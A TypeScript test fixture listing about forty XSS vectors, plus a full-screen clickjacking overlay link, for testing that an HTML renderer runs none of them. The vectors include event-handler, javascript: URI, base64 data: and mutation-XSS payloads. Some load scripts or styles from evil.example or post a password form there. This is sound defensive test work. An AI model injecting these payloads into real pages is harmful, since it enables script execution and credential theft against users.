// Hostile HTML bodies an article or document from the server could carry: scripts in their many
// disguises, script-like addresses, elements that load or submit, styles that load, and parser
// tricks that turn harmless-looking markup into a handler once parsed again. Each one, on its own
// or all of them together, must render without running anything or leaving its place.
// A hit is recorded as `window.__xss`; tests look for it after rendering and tapping.

export const SCRIPT_VECTORS: readonly string[] = [
  '<script>window.__xss = "script"</script>',
  '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT>',
  '<scr<script>ipt>window.__xss = "nested"</scr</script>ipt>',
  '<img src="nowhere.png" onerror="window.__xss = \'onerror\'">',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<body onload="window.__xss = \'body\'">',
  '<svg onload="window.__xss = \'svg-load\'"></svg>',
  '<svg><script>window.__xss = "svg-script"</script></svg>',
  '<svg><animate onbegin="window.__xss = \'svg-animate\'" attributeName="x" dur="1s"/></svg>',
  '<svg><a xlink:href="javascript:window.__xss=\'svg-link\'"><text x="0" y="20">tap</text></a></svg>',
  '<math><a xlink:href="javascript:window.__xss=\'math-link\'">tap</a></math>',
  '<details open ontoggle="window.__xss = \'toggle\'"><summary>more</summary></details>',
  '<div onmouseover="window.__xss = \'hover\'">hover</div>',
  '<p onclick="window.__xss = \'click\'">tap</p>',
  '<a href="#" onpointerdown="window.__xss = \'pointer\'">tap</a>',
  '<input autofocus onfocus="window.__xss = \'focus\'">',
  '<xss id="x" tabindex="1" onfocusin="window.__xss = \'focusin\'"></xss>',
  '<marquee onstart="window.__xss = \'marquee\'">x</marquee>',
  '<video><source onerror="window.__xss = \'video\'"></video>',
  '<audio src="x" onerror="window.__xss = \'audio\'"></audio>',
  '<a href="javascript:window.__xss=\'link\'">tap</a>',
  '<a href="JaVaScRiPt:window.__xss=\'case\'">tap</a>',
  '<a href="jav&#x09;ascript:window.__xss=\'tab\'">tap</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__xss=1">tap</a>',
  '<a href=" &#14; javascript:window.__xss=\'space\'">tap</a>',
  '<a href="vbscript:msgbox(1)">tap</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX194c3M9MTwvc2NyaXB0Pg==">tap</a>',
  '<img src="javascript:window.__xss=\'img-src\'">',
  '<img srcset="javascript:window.__xss=1 1x">',
  '<iframe src="javascript:window.__xss=\'iframe\'"></iframe>',
  '<iframe srcdoc="<script>parent.__xss = \'srcdoc\'</script>"></iframe>',
  '<object data="data:text/html,<script>parent.__xss=1</script>"></object>',
  '<embed src="data:text/html,<script>parent.__xss=1</script>">',
  '<form action="https://evil.example/"><input name="password"><button formaction="javascript:window.__xss=1">go</button></form>',
  '<meta http-equiv="refresh" content="0;url=javascript:window.__xss=1">',
  '<base href="https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<style>@import "https://evil.example/x.css"; body { display: none }</style>',
  '<div style="background-image: url(javascript:window.__xss=1)">bg</div>',
  '<div style="width: expression(window.__xss=1)">ie</div>',
  '<noscript><p title="</noscript><img src=x onerror=window.__xss=\'noscript\'>"></noscript>',
  '<!--<img src="--><img src=x onerror=window.__xss=\'comment\'//">',
  '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=window.__xss=\'mxss\' src>">',
];

/** A link spread over the whole screen, above everything, which a tap anywhere would follow. */
export const OVERLAY_VECTOR =
  '<a class="cover" href="https://evil.example/" style="position:fixed; inset:0; z-index:99999; display:block; background:rgba(0,0,0,0.01); transform:none">covered</a>';
